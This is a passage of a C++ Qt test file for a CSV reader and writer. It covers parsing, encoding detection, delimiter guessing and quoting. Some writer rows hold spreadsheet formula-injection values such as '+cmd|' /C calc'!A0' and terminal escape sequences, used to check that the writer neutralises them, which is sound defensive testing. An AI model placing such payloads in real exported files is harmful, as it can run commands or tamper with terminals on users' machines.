/*
 * Tests reading and writing CSV: readCsvRecords turns bytes into records, problems, a delimiter
 * and an encoding, CsvReader reports the encoding it chose, detectedCsvEncoding gives uchardet's
 * verdict, and CsvWriter produces bytes that the final test reads back. Each slot with a matching
 * _data slot is data driven: QtTest first runs the _data slot to build named rows, then runs the
 * test slot once per row, and QFETCH pulls each column by name and type. The render helpers
 * flatten records and problems into one string each, so a single QCOMPARE shows the whole reading
 * when it differs.
 */
#include "controls.h"
#include "interchange/csvsyntax.h"

#include "core/textcodec.h"
#include "tests/visible.h"

#include <QFile>
#include <QTest>

using namespace interchange;

namespace {

// "row:line [field][field]" per record, one per line: a failure shows the whole reading.
QString render(const std::vector<CsvRecord>& records) {
    QStringList lines;
    for (const CsvRecord& r : records) {
        // The row counts every line the reader steps over, empty ones included, while the line is
        // the physical line the record starts on. So in "a\r\n\r\nb" the b record is 3:3, and a
        // record that follows a quoted field spanning two lines shows a line one ahead of its row.
        QString line = QStringLiteral("%1:%2 ").arg(r.row).arg(r.line);
        for (const QString& f : r.fields)
            line += u'[' + visible(f) + u']';
        lines << line;
    }
    // No records gives an empty string, which is what the rows expect when nothing was read.
    return lines.join(u'\n');
}

// The text in UTF-16, with a byte order mark or none, as the mail programs that write it do.
QByteArray utf16(const QString& text, bool little, bool mark) {
    // Each QChar is one UTF-16 code unit, so a character beyond the Basic Multilingual Plane, such
    // as the emoji in the encoding tests, goes out as its two surrogates.
    QByteArray bytes;
    if (mark)
        bytes = little ? QByteArray("\xFF\xFE") : QByteArray("\xFE\xFF");
    for (const QChar c : text) {
        // Example: é is 0x00E9, so it is written as E9 00 in little-endian order and as 00 E9 in
        // big-endian order.
        const char hi = char(c.unicode() >> 8), lo = char(c.unicode() & 0xFF);
        bytes.append(little ? lo : hi).append(little ? hi : lo);
    }
    return bytes;
}

// Danish in Windows-1252, a note holding ÆØÅ: a word in accented letters alone (windows1252Doubt()).
const QByteArray Danish = "Fornavn;Efternavn;By;Bem\xE6rkning\r\n"
                          "S\xF8ren;Kierkegaard;N\xF8rrebro;G\xF8r noget p\xE5 Nytorv\r\n"
                          "\xC5se;\xC6r\xF8;\xC5rhus;Skriver \xC6\xD8\xC5 p\xE5 skiltet\r\n"
                          "Bj\xF8rn;S\xF8rensen;N\xE6stved;K\xF8rer til \xD8sterbro og Frederiksberg\r\n"
                          "Mette;Fr\xF8slev;Aalborg;G\xE5r p\xE5 caf\xE9 s\xF8ndag\r\n";

// A file of tests/fixtures, as a program wrote it.
QByteArray fixture(const char* name) {
    // QFINDTESTDATA looks the file up beside the test's source or binary. A file that cannot be
    // opened yields an empty array, which detectedEncoding rejects with its QVERIFY instead of
    // testing nothing.
    QFile f(QFINDTESTDATA(QStringLiteral("fixtures/") + QLatin1StringView(name)));
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// A problem that refuses the whole file carries number 0, as in "0:2 …" for an encoding refused on
// the second line, and "0:0 …" when the encoding name itself is unknown.
QString render(const std::vector<Problem>& problems) {
    QStringList out;
    for (const Problem& p : problems)
        out << QStringLiteral("%1:%2 %3").arg(p.number).arg(p.line).arg(p.reason);
    return out.join(u'\n');
}

} // namespace

// Every private slot runs as a test in order of declaration, and each test slot reads the columns
// its _data slot declared.
class TestCsvSyntax : public QObject {
    Q_OBJECT

private slots:
    // Each row holds raw bytes, the rendered records expected and the rendered problems expected,
    // read with the default options.
    void records_data() {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("records");
        QTest::addColumn<QString>("problems");

        QTest::newRow("CR LF") << QByteArray("a,b\r\nc,d\r\n") << "1:1 [a][b]\n2:2 [c][d]"
                               << "";
        QTest::newRow("LF, last record without a break") << QByteArray("a,b\nc,d") << "1:1 [a][b]\n2:2 [c][d]"
                                                         << "";
        QTest::newRow("lone CR") << QByteArray("a\rb\r") << "1:1 [a]\n2:2 [b]"
                                 << "";
        QTest::newRow("CR CR LF is one line end, kept as written in a field")
            << QByteArray("a,b\r\r\n\"x\r\r\ny\",z\r\r\nc") << "1:1 [a][b]\n2:2 [x\\r\\r\\ny][z]\n3:4 [c]"
            << "";
        QTest::newRow("delimiter in quotes") << QByteArray("\"a,b\",c") << "1:1 [a,b][c]"
                                             << "";
        QTest::newRow("doubled quotes") << QByteArray("\"say \"\"hi\"\"\",\"\"\"\"") << "1:1 [say \"hi\"][\"]"
                                        << "";
        QTest::newRow("breaks in a field kept as written")
            << QByteArray("\"1\r\n2\r3\n4\",x\r\ny") << "1:1 [1\\r\\n2\\r3\\n4][x]\n2:5 [y]"
            << "";
        // The empty lines still use up row numbers (2 and 4), which is why b and c keep rows 3 and
        // 5.
        QTest::newRow("empty lines are rows but no records")
            << QByteArray("a\r\n\r\nb\n\nc\r\r") << "1:1 [a]\n3:3 [b]\n5:5 [c]"
            << "";
        // A line holding only a quoted empty field is one record with one empty field, unlike a
        // truly empty line, which gives none.
        QTest::newRow("empty fields") << QByteArray(",,\r\n\"\"\r\na,") << "1:1 [][][]\n2:2 []\n3:3 [a][]"
                                      << "";
        QTest::newRow("ragged rows") << QByteArray("a,b,c\nd\ne,f,g,h") << "1:1 [a][b][c]\n2:2 [d]\n3:3 [e][f][g][h]"
                                     << "";
        // A quote only opens a quoted field as the field's first character; anywhere else it is
        // kept as a literal character.
        QTest::newRow("stray quote in an unquoted field") << QByteArray("ab\"c,d\"") << "1:1 [ab\"c][d\"]"
                                                          << "";
        // The quoted part "ab" ends at the second quote, and what follows, c"d, is appended as it
        // stands.
        QTest::newRow("text after the closing quote") << QByteArray("\"ab\"c\"d,e") << "1:1 [abc\"d][e]"
                                                      << "";
        QTest::newRow("space before a quote keeps it literal") << QByteArray(" \"a,b\"") << "1:1 [ \"a][b\"]"
                                                               << "";
        QTest::newRow("spaces are data") << QByteArray(" a , b ") << "1:1 [ a ][ b ]"
                                         << "";
        // The length 5 is given because a byte array built from a char pointer alone would stop at
        // the NUL.
        QTest::newRow("NUL and control bytes") << QByteArray("a\0b,\x01", 5) << QString("1:1 [a\\x00b][\\x01]") << "";

        // A quote never closed refuses its record only; reading goes on at the line after the quote's.
        QTest::newRow("unclosed quote")
            << QByteArray("a,b\r\n\"c,d\r\ne,f\r\n") << "1:1 [a][b]\n3:3 [e][f]"
            << "2:2 row 2: the quote opened on line 2 is never closed (a quote inside a quoted field is written twice)";
        QTest::newRow("unclosed quote after a field over two lines")
            << QByteArray("\"a\nb\",c,\"d\ne\nf,g") << "2:3 [e]\n3:4 [f][g]"
            << "1:2 row 1: the quote opened on line 2 is never closed (a quote inside a quoted field is written twice)";
        QTest::newRow("unclosed quote on the last line")
            << QByteArray("a\n\"b") << "1:1 [a]"
            << "2:2 row 2: the quote opened on line 2 is never closed (a quote inside a quoted field is written twice)";
        QTest::newRow("quotes after an unclosed one come in pairs and open nothing")
            << QByteArray("a\n\"b\n\"\"c\"\",d\n") << "1:1 [a]\n3:3 [c\"\"][d]"
            << "2:2 row 2: the quote opened on line 2 is never closed (a quote inside a quoted field is written twice)";
    }
    // The records and the problems are both compared, so a refused record must be missing from the
    // first list and reported in the second.
    void records() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, records);
        QFETCH(QString, problems);
        const CsvText text = readCsvRecords(bytes);
        QCOMPARE(render(text.records), records);
        QCOMPARE(render(text.problems), problems);
    }

    // Each row's bytes must come back as exactly one field of the given text, read in the given
    // encoding.
    void encoding_data() {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("text");
        QTest::addColumn<int>("encoding");

        // The encodings are carried as ints, so the column needs no metatype of its own for
        // CsvEncoding.
        const int bom = int(CsvEncoding::Utf8WithBom), utf8 = int(CsvEncoding::Utf8),
                  cp = int(CsvEncoding::Windows1252);
        QTest::newRow("UTF-8 with a mark") << QByteArray("\xEF\xBB\xBFJos\xC3\xA9") << QString("José") << bom;
        QTest::newRow("UTF-8 without") << QByteArray("Jos\xC3\xA9 \xE2\x82\xAC") << QString("José €") << utf8;
        // Only the first mark is taken as a mark; the second stays in the text as U+FEFF.
        QTest::newRow("a second mark is text") << QByteArray("\xEF\xBB\xBF\xEF\xBB\xBF"
                                                             "a")
                                               << QString(QChar(0xFEFF)) + "a" << bom;
        // These are the bytes in 0x80–0x9F where Windows-1252 differs from Latin-1, holding the
        // euro sign, curly quotes, an en dash and the trade mark sign.
        QTest::newRow("Windows-1252") << QByteArray("Jos\xE9 5\x80 \x93hi\x94 \x96 \x99") << QString("José 5€ “hi” – ™")
                                      << cp;
        QTest::newRow("Windows-1252 marks beside accented letters") << QByteArray("l\x92\xE9t\xE9, \x84\xDC"
                                                                                  "ber\x93 \x85\x94")
                                                                    << QString("l’été, „Über“ …”") << cp;
        // The emoji lies outside the Basic Multilingual Plane, so the UTF-16 rows also carry a
        // surrogate pair.
        const QString zoe = QString::fromUcs4(U"Zo\u00EB \u00C5sa \U0001F600");
        const int le = int(CsvEncoding::Utf16LE), be = int(CsvEncoding::Utf16BE);
        QTest::newRow("UTF-16 LE with a mark") << utf16(zoe, true, true) << zoe << le;
        QTest::newRow("UTF-16 BE with a mark") << utf16(zoe, false, true) << zoe << be;
        QTest::newRow("UTF-16 LE without a mark") << utf16(zoe, true, false) << zoe << le;
        QTest::newRow("UTF-16 BE without a mark") << utf16(zoe, false, false) << zoe << be;
        // There is no mark here, and ASCII appears only in the address, so the byte order has to
        // be told from text that is mostly CJK.
        QTest::newRow("UTF-16 without a mark, mostly Chinese")
            << utf16("\u674E\u5C0F\u9F99 li@example.cn", true, false) << "\u674E\u5C0F\u9F99 li@example.cn" << le;
        // The expected "José" shows the mark is dropped even when the rest of the bytes fall back
        // to Windows-1252, rather than being read as the three characters ï»¿.
        QTest::newRow("mark before bytes that are not UTF-8")
            << QByteArray("\xEF\xBB\xBFJos\xE9") << QString("José") << cp;
        // C0 AF is the overlong two-byte form of '/', which UTF-8 forbids, so the bytes are read
        // as Windows-1252 instead.
        QTest::newRow("overlong UTF-8 is not UTF-8") << QByteArray("\xC0\xAF") << QString("À¯") << cp;
        // ED A0 80 would encode the surrogate U+D800, which UTF-8 forbids. In Windows-1252 the A0
        // becomes a no-break space and the 80 becomes the euro sign.
        QTest::newRow("encoded surrogate is not UTF-8") << QByteArray("\xED\xA0\x80") << QString("í\u00A0€") << cp;
        // C3 opens a two-byte sequence that the end of the data cuts short.
        QTest::newRow("sequence cut at the end") << QByteArray("Jos\xC3") << QString("JosÃ") << cp;
    }
    void encoding() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, text);
        QFETCH(int, encoding);
        // A tab is given as the delimiter so that the commas and spaces in the texts stay inside
        // the single field.
        const CsvText read = readCsvRecords(bytes, u'\t');
        QCOMPARE(read.records.size(), std::size_t(1));
        QCOMPARE(read.records.front().fields, QStringList{text});
        QCOMPARE(int(read.encoding), encoding);
    }

    // Bytes that are neither UTF-8 nor Windows-1252 text refuse the file, with the line they stand on,
    // before anything is read from it.
    void encodingRefused_data() {
        // The expected problem names the line and, in parentheses, up to four bytes starting at
        // the first one that could not be read. The NUL row shows only three, because only three
        // bytes follow.
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("problem");
        const QString neither = "that are text in neither UTF-8, UTF-16 nor Windows-1252, so the file is not "
                                "read: name its encoding";
        // Excel on a Japanese system saves CSV in its code page: 山田　太郎 (a full-width space between).
        QTest::newRow("Shift_JIS") << QByteArray("Name,Phone\r\n\x8E\x52\x93\x63\x81\x40\x91\xBE\x98\x59,"
                                                 "090-1234-5678\r\n")
                                   << "0:2 line 2 holds bytes (81 40 91 BE) " + neither;
        // 鈴木: no undefined byte, but a mark of 0x80 to 0x9F before another high byte.
        QTest::newRow("Shift_JIS without an undefined byte")
            << QByteArray("Name\n\n\x97\xE9\x96\xD8\n") << "0:3 line 3 holds bytes (97 E9 96 D8) " + neither;
        // 0x8D is one of the bytes Windows-1252 leaves undefined, so the é before it does not save
        // the line.
        QTest::newRow("undefined byte") << QByteArray("Ren\xE9\x65 \x8D") << "0:1 line 1 holds bytes (8D) " + neither;
        // The length 7 keeps the NUL and the bytes after it inside the array.
        QTest::newRow("NUL") << QByteArray("Jos\xE9\0,x", 7) << "0:1 line 1 holds bytes (00 2C 78) " + neither;
        QTest::newRow("control byte") << QByteArray("a\r\r\nJos\xE9\x1B[2J")
                                      << "0:2 line 2 holds bytes (1B 5B 32 4A) " + neither;
        // Иван – Петров in Windows-1251 reads as letters in Windows-1252, but as no Western words:
        // "Èâàí – Ïåòðîâ". In so few bytes uchardet cannot tell the encoding for sure.
        QTest::newRow("Cyrillic in its code page, too short to tell")
            << QByteArray("\xC8\xE2\xE0\xED \x96 \xCF\xE5\xF2\xF0\xEE\xE2")
            << "0:1 line 1 holds bytes (C8 E2 E0 ED) that are text in neither UTF-8 nor UTF-16, and in "
               "Windows-1252 no Western word (\u201C\u00C8\u00E2\u00E0\u00ED\u201D), so the file is not read: "
               "name its encoding";
        // Wrocław in Windows-1250: a sign between two letters is no Western word either.
        QTest::newRow("Polish in its code page")
            << QByteArray("Name,City\r\nPawe\xB3 Nowak,Wroc\xB3\x61w\r\n")
            << "0:2 line 2 holds bytes (B3 61 77 0D) that are text in neither UTF-8 nor UTF-16, and in "
               "Windows-1252 no Western word (\u201CWroc\u00B3"
               "aw\u201D), so the file is not read: name its "
               "encoding";
    }
    // A refused file gives no records at all and an Unknown encoding, and a file that is read
    // gives neither; the last two comparisons tie both facts to the problem being present.
    void encodingRefused() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, problem);
        const CsvText text = readCsvRecords(bytes);
        QCOMPARE(render(text.problems), problem);
        QCOMPARE(text.records.empty(), !problem.isEmpty());
        QCOMPARE(text.encoding == CsvEncoding::Unknown, !problem.isEmpty());
    }

    // Past the first 64 KiB, a row that is neither UTF-8 nor Windows-1252 is refused on its own.
    void laterRowInDoubt() {
        // The header plus 14000 lines of "Ann\r\n" come to 6 + 70000 = 70006 bytes, past the first
        // 65536, so the first 64 KiB are plain ASCII and the file is taken as UTF-8.
        const QByteArray start = "Name\r\n" + QByteArray("Ann\r\n").repeated(14000);
        // The added rows are José in Windows-1252 (row 14002, still read as José), two Shift_JIS
        // characters (row 14003, refused) and Bo (row 14004).
        const CsvText text = readCsvRecords(start + "Jos\xE9\r\n\x8E\x52\x81\x40\r\nBo\r\n");
        QCOMPARE(int(text.encoding), int(CsvEncoding::Utf8));
        QCOMPARE(render(text.problems), QString("14003:14003 row 14003 holds bytes (81 40) that are text in neither "
                                                "UTF-8 nor Windows-1252: name the file's encoding"));
        // The count is 1 header + 14000 Ann rows + José + Bo = 14003 records, because the refused
        // row is left out.
        QCOMPARE(text.records.size(), std::size_t(14003));
        QCOMPARE(text.records[14001].fields, QStringList{"José"});
        QCOMPARE(text.records.back().fields, QStringList{"Bo"});
    }

    // A file in none of UTF-8, UTF-16 and Western Windows-1252 is read in the encoding uchardet
    // finds in its first 64 KiB when it is sure of it, and refused otherwise; a named encoding wins.
    void detectedEncoding_data() {
        // Each row gives the bytes, an encoding name to force (empty lets detection choose), the
        // expected encoding and name, the record count, the leading fields of record 1 and the
        // rendered problems.
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QByteArray>("named");
        QTest::addColumn<int>("encoding");
        QTest::addColumn<QString>("name"); // CsvReader::encodingName()
        QTest::addColumn<int>("records");
        QTest::addColumn<QStringList>("contact"); // the first fields of the record after the header
        QTest::addColumn<QString>("problems");
        const QByteArray thunderbird = fixture("thunderbird-shift-jis.csv");
        const QByteArray outlook = fixture("outlook-windows-1251.csv");
        const int detected = int(CsvEncoding::Detected), cp = int(CsvEncoding::Windows1252),
                  unknown = int(CsvEncoding::Unknown);
        // These are the expected leading fields of the first contact in the Shift_JIS fixture.
        const QStringList taro = {"\u592A\u90CE", "\u5C71\u7530", "\u5C71\u7530 \u592A\u90CE", "\u30BF\u30ED\u30A6"};
        // These are the expected leading fields of the first contact in the Windows-1251 fixture;
        // the first field is empty.
        const QStringList ivan = {"", "\u0418\u0432\u0430\u043D",
                                  "\u0421\u0435\u0440\u0433\u0435\u0435\u0432\u0438\u0447",
                                  "\u041F\u0435\u0442\u0440\u043E\u0432"};
        // Thunderbird on a Japanese system exports its address book in the system's code page.
        QTest::newRow("Thunderbird's export in Shift_JIS")
            << thunderbird << QByteArray() << detected << "SHIFT_JIS" << 5 << taro << "";
        // Outlook on a Russian system: Cyrillic, not "Èâàí" (Windows-1252 reads every byte of it).
        QTest::newRow("Outlook's export in Windows-1251")
            << outlook << QByteArray() << detected << "WINDOWS-1251" << 4 << ivan << "";
        // The name column stays empty whenever detection settles on Windows-1252 or refuses the
        // file, and is filled only when uchardet's answer or a named encoding is used.
        QTest::newRow("plain Western text stays Windows-1252")
            << fixture("outlook-semicolons.txt") << QByteArray() << cp << "" << 2
            << QStringList{"Jos\u00E9", "M\u00FCller", "+49 170 1234567", "jose@example.de"} << "";
        // ÆØÅ is a word in accented letters alone: uchardet finds the text Western (ISO-8859-15), and
        // Western is Windows-1252, never an ISO-8859 guess.
        QTest::newRow("Western words in accented letters alone, found Western")
            << Danish << QByteArray() << cp << "" << 5
            << QStringList{"S\u00F8ren", "Kierkegaard", "N\u00F8rrebro", "G\u00F8r noget p\u00E5 Nytorv"} << "";
        // Bytes no encoding reads as text: controls (0x16 first), and pairs no multi-byte encoding has.
        QByteArray noise;
        // A xorshift generator with a fixed seed yields the same 4000 bytes on every run, so the
        // bytes quoted in the expected problem stay valid.
        quint32 state = 2463534242u;
        for (int i = 0; i < 4000; ++i) {
            state ^= state << 13, state ^= state >> 17, state ^= state << 5;
            noise += char(state >> 24);
        }
        QTest::newRow("random bytes")
            << noise << QByteArray() << unknown << "" << 0 << QStringList{}
            << "0:1 line 1 holds bytes (16 50 29 2C) that are text in neither UTF-8, UTF-16 nor Windows-1252, so "
               "the file is not read: name its encoding";
        // A program that cut a field to a number of bytes cut 誠一 inside a character.
        QTest::newRow("Shift_JIS that fails to decode")
            << thunderbird + "\x88\xC9\x93\xA1,\x90\xBD\x88" + QByteArray(35, ',') + "\r\n"
            << QByteArray() << unknown << "" << 0 << QStringList{}
            << "0:2 line 2 holds bytes (91 BE 98 59) that are text in neither UTF-8, UTF-16 nor Windows-1252, "
               "and line 7 is not SHIFT_JIS text either, though the file resembles it, so the file is not read: "
               "name its encoding";
        // Past the first 64 KiB, a row another program added in its code page: that row is refused,
        // the others are read.
        QByteArray later = thunderbird;
        // Each added row is about 66 to 68 bytes, so 1400 of them carry the file well past 64 KiB,
        // and the Windows-1252 row at the end lies outside what uchardet sees.
        for (int i = 0; i < 1400; ++i)
            later += "Person " + QByteArray::number(i) + ",Test,,,p" + QByteArray::number(i) + "@example.org" +
                     QByteArray(32, ',') + "\r\n";
        // Two fields followed by 35 commas make 37 fields, the same count as the Person rows (five
        // fields plus 32 commas).
        later += "Chlo\xE9,Dupont" + QByteArray(35, ',') + "\r\nAnn,Berg" + QByteArray(35, ',') + "\r\n";
        // The expected 1406 records are the fixture's 5, the 1400 Person rows and Ann; the Chloé
        // row is the one refused.
        QTest::newRow("Shift_JIS, a later row in another encoding")
            << later << QByteArray() << detected << "SHIFT_JIS" << 1406 << taro
            << "1406:1407 row 1406 holds bytes that are not SHIFT_JIS text: is the file in another encoding?";
        // Forcing Windows-1252 reads the Cyrillic bytes as Latin letters, and encodingName()
        // returns the name as it was given.
        QTest::newRow("a named encoding wins")
            << outlook << QByteArray("windows-1252") << cp << "windows-1252" << 4
            << QStringList{"", "\u00C8\u00E2\u00E0\u00ED", "\u00D1\u00E5\u00F0\u00E3\u00E5\u00E5\u00E2\u00E8\u00F7",
                           "\u00CF\u00E5\u00F2\u00F0\u00EE\u00E2"}
            << "";
    }
    void detectedEncoding() {
        QFETCH(QByteArray, bytes);
        QFETCH(QByteArray, named);
        QFETCH(int, encoding);
        QFETCH(QString, name);
        QFETCH(int, records);
        QFETCH(QStringList, contact);
        QFETCH(QString, problems);
        // This fails the row when a fixture file could not be found or opened.
        QVERIFY(!bytes.isEmpty());
        CsvOptions options;
        options.encoding = named;
        // The reader's view is checked apart from readCsvRecords, with the same options, so the
        // two have to agree on the encoding.
        CsvReader reader(bytes, options);
        QCOMPARE(int(reader.encoding()), encoding);
        QCOMPARE(reader.encodingName(), name);
        const CsvText text = readCsvRecords(bytes, options);
        QCOMPARE(int(text.encoding), encoding);
        QCOMPARE(int(text.records.size()), records);
        // Refused files have no records, so record 1 is only looked at when a contact is expected;
        // mid() compares just the leading fields.
        if (!contact.isEmpty())
            QCOMPARE(text.records[1].fields.mid(0, contact.size()), contact);
        QCOMPARE(render(text.problems), problems);
    }

    // What uchardet names, when the bytes do not contradict it.
    void detectedCsvEncoding_data() {
        // "detected" is what the function returns, and "refused" is what it writes through the
        // pointer: a name uchardet gave that the bytes then contradicted, or empty.
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QByteArray>("detected");
        QTest::addColumn<QByteArray>("refused");
        const QByteArray thunderbird = fixture("thunderbird-shift-jis.csv");
        QTest::newRow("Shift_JIS") << thunderbird << QByteArray("SHIFT_JIS") << QByteArray();
        QTest::newRow("Windows-1251") << fixture("outlook-windows-1251.csv") << QByteArray("WINDOWS-1251")
                                      << QByteArray();
        QTest::newRow("Western is Windows-1252, not ISO-8859-15")
            << Danish << QByteArray("WINDOWS-1252") << QByteArray();
        // Иван Петров: ten bytes beyond ASCII are too few to go by.
        QTest::newRow("too few bytes") << QByteArray("Name\r\n\xC8\xE2\xE0\xED \xCF\xE5\xF2\xF0\xEE\xE2\r\n")
                                       << QByteArray() << QByteArray();
        // Сантьяго-дель-Эстеро in Windows-1251, which uchardet 0.0.7 takes for MAC-CYRILLIC:
        // "—анть€го-дель-Ёстеро", a dash and a euro sign against letters.
        QTest::newRow("a guess the text contradicts")
            << QByteArray("\xD1\xE0\xED\xF2\xFC\xFF\xE3\xEE-\xE4\xE5\xEB\xFC-\xDD\xF1\xF2\xE5\xF0\xEE") << QByteArray()
            << QByteArray("MAC-CYRILLIC");
        // A row of Windows-1252 added to the Japanese export tips uchardet to ISO-8859-1, which the
        // Shift_JIS bytes (81 40: no Western text holds them) contradict.
        QTest::newRow("a Western guess the bytes contradict")
            << thunderbird + "Chlo\xE9,Dupont,Chlo\xE9 Dupont,,chloe@example.fr" + QByteArray(32, ',') + "\r\n"
            << QByteArray() << QByteArray();
        // These are the same added bytes as in the detectedEncoding row where Shift_JIS fails to
        // decode.
        QTest::newRow("a guess the bytes do not decode in")
            << thunderbird + "\x88\xC9\x93\xA1,\x90\xBD\x88" + QByteArray(35, ',') + "\r\n"
            << QByteArray() << QByteArray("SHIFT_JIS");
    }
    void detectedCsvEncoding() {
        QFETCH(QByteArray, bytes);
        QFETCH(QByteArray, detected);
        QFETCH(QByteArray, refused);
        // The guess starts as "stale" so that each row proves the function overwrites it, emptying
        // it when nothing was refused.
        QByteArray guess = "stale";
        QCOMPARE(interchange::detectedCsvEncoding(bytes, &guess), detected);
        QCOMPARE(guess, refused);
    }

    // A named encoding is any QStringDecoder knows; its bytes are read in chunks as they come.
    void namedEncoding_data() {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QByteArray>("encoding");
        QTest::addColumn<QString>("records");
        QTest::addColumn<QString>("problems");
        const QByteArray yamada = "\x8E\x52\x93\x63\x81\x40\x91\xBE\x98\x59";
        // The encoding name is matched loosely, since "shift-jis" in the next row works as well.
        // In that row, 65535 x bytes put 8E, the first byte of 山, at offset 65535, the last byte
        // of the first 64 KiB chunk, so its second byte, 52, arrives with the next chunk.
        QTest::newRow("Shift_JIS") << "Name\r\n" + yamada + "\r\n"
                                   << QByteArray("Shift_JIS") << "1:1 [Name]\n2:2 [山田　太郎]"
                                   << "";
        // A double-byte character across the reader's chunks of 64 KiB.
        QTest::newRow("Shift_JIS across chunks") << QByteArray(65535, 'x') + yamada << QByteArray("shift-jis")
                                                 << "1:1 [" + QString(65535, u'x') + "山田　太郎]"
                                                 << "";
        QTest::newRow("ISO-8859-2") << QByteArray("\xA3ukasz,\xA3\xF3"
                                                  "d\xBC")
                                    << QByteArray("ISO-8859-2") << "1:1 [Łukasz][Łódź]"
                                    << "";
        // Named Windows-1252 maps even the undefined bytes 81 and 8D to the C1 controls U+0081 and
        // U+008D, whereas automatic detection refuses a file on 8D.
        QTest::newRow("windows-1252 reads every byte")
            << QByteArray("\x81\x8D\x01") << QByteArray("cp1252") << "1:1 [\u0081\u008D\\x01]"
            << "";
        // 80 and FF are not Shift_JIS text, so only row 2 is refused and rows 1 and 3 are still
        // read.
        QTest::newRow("bytes the encoding has no text for")
            << QByteArray("a\r\nb\x80\xFF\r\nc") << QByteArray("Shift_JIS") << "1:1 [a]\n3:3 [c]"
            << "2:2 row 2 holds bytes that are not Shift_JIS text: is the file in another encoding?";
        QTest::newRow("unknown name") << QByteArray("a") << QByteArray("klingon") << ""
                                      << "0:0 no encoding is called “klingon” (such as UTF-8, UTF-16, windows-1252, "
                                         "ISO-8859-2 or Shift_JIS)";
    }
    void namedEncoding() {
        QFETCH(QByteArray, bytes);
        QFETCH(QByteArray, encoding);
        QFETCH(QString, records);
        QFETCH(QString, problems);
        CsvOptions options;
        options.encoding = encoding;
        const CsvText text = readCsvRecords(bytes, options);
        QCOMPARE(render(text.records), records);
        QCOMPARE(render(text.problems), problems);
    }

    // The delimiter is chosen by counting unquoted commas, semicolons and tabs on the first
    // non-empty line. A comma wins a tie, and a header line with none of the three also leaves the
    // comma.
    void delimiter_data() {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("given");
        QTest::addColumn<QString>("delimiter");
        QTest::newRow("semicolons") << QByteArray("a;b;c\n1,5;2,5;3") << ""
                                    << ";";
        QTest::newRow("commas win over fewer semicolons") << QByteArray("a,b;c,d") << ""
                                                          << ",";
        QTest::newRow("tabs") << QByteArray("a\tb\tc,d") << ""
                              << "\t";
        QTest::newRow("quoted delimiters do not count") << QByteArray("\"a;b;c\",d") << ""
                                                        << ",";
        QTest::newRow("header after empty lines") << QByteArray("\r\n\r\na;b") << ""
                                                  << ";";
        QTest::newRow("only the header line counts") << QByteArray("a\nb;c;d") << ""
                                                     << ",";
        QTest::newRow("tie") << QByteArray("a,b;c") << ""
                             << ",";
        QTest::newRow("given") << QByteArray("a,b;c") << ";"
                               << ";";
    }
    void delimiter() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, given);
        QFETCH(QString, delimiter);
        // An empty "given" column selects the overload that guesses the delimiter; otherwise its
        // first character is passed.
        const CsvText text = given.isEmpty() ? readCsvRecords(bytes) : readCsvRecords(bytes, given.front());
        QCOMPARE(QString(text.delimiter), delimiter);
    }

    // The expected bytes show that a field is quoted when it holds the delimiter, a quote, CR or
    // LF, or starts or ends with a space or tab. A record made of one empty field is quoted too,
    // so that it is not written as an empty line, which the reader would skip.
    void writer_data() {
        QTest::addColumn<QStringList>("fields");
        QTest::addColumn<QString>("delimiter");
        QTest::addColumn<QByteArray>("bytes");
        QTest::newRow("plain") << QStringList{"a", "b c"} << "," << QByteArray("a,b c\r\n");
        QTest::newRow("delimiter, quote, CR, LF") << QStringList{"a,b", "say \"hi\"", "1\r2", "3\n4"} << ","
                                                  << QByteArray("\"a,b\",\"say \"\"hi\"\"\",\"1\r2\",\"3\n4\"\r\n");
        QTest::newRow("only its own delimiter is quoted")
            << QStringList{"a,b", "c;d"} << ";" << QByteArray("a,b;\"c;d\"\r\n");
        QTest::newRow("tab") << QStringList{"a b", "c\td"} << "\t" << QByteArray("a b\t\"c\td\"\r\n");
        QTest::newRow("spaces at the ends")
            << QStringList{" a", "b\t", "c d"} << "," << QByteArray("\" a\",\"b\t\",c d\r\n");
        QTest::newRow("lone empty field") << QStringList{""} << "," << QByteArray("\"\"\r\n");
        QTest::newRow("empty fields") << QStringList{"", ""} << "," << QByteArray(",\r\n");
        // What a spreadsheet would run as a formula gets an apostrophe; numbers stay as they are.
        QTest::newRow("formulas behind an apostrophe")
            << QStringList{"=1+2", "@x", "-Anna-", "+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0", "- x", "+(1)"} << ","
            << QByteArray("'=1+2,'@x,'-Anna-,'+cmd|' /C calc'!A0,'-2+3+cmd|' /C calc'!A0,'- x,'+(1)\r\n");
        QTest::newRow("numbers as they are")
            << QStringList{"+1 555 0100", "-5", "+49 (0)170-123", "-", "+", "1-2", "a=b"} << ","
            << QByteArray("+1 555 0100,-5,+49 (0)170-123,-,+,1-2,a=b\r\n");
        // One apostrophe more before text that starts with apostrophes and then a formula, so that the
        // reader takes exactly one away.
        QTest::newRow("apostrophes before a formula")
            << QStringList{"'=x", "''-a", "'x", "'", "'+1 555"} << "," << QByteArray("''=x,'''-a,'x,','+1 555\r\n");
        // The apostrophe goes inside the quotes, as the first character of the field's text.
        QTest::newRow("formula quoted") << QStringList{"=A1,B1"} << "," << QByteArray("\"'=A1,B1\"\r\n");
        // The output is UTF-8, so é, € and the emoji take two, three and four bytes.
        QTest::newRow("UTF-8") << QStringList{QString("é€"), QString::fromUcs4(U"\U0001F600")} << ","
                               << QByteArray("\xC3\xA9\xE2\x82\xAC,\xF0\x9F\x98\x80\r\n");
        // Never raw: a terminal showing the file would act on them. At an end, quoted as a space is.
        QTest::newRow("controls as spaces") << QStringList{QString::fromLatin1("a\0b\x1B]0;x\x07"
                                                                               "c\td",
                                                                               12),
                                                           "\u009B2J", "e\x7F"}
                                            << "," << QByteArray("a b ]0;x c\td,\" 2J\",\"e \"\r\n");
        // A lone surrogate cannot be encoded in UTF-8 and is written as EF BF BD, the replacement
        // character U+FFFD.
        QTest::newRow("lone surrogate") << QStringList{QString(QChar(0xD800)) + "a"} << ","
                                        << QByteArray("\xEF\xBF\xBD"
                                                      "a\r\n");
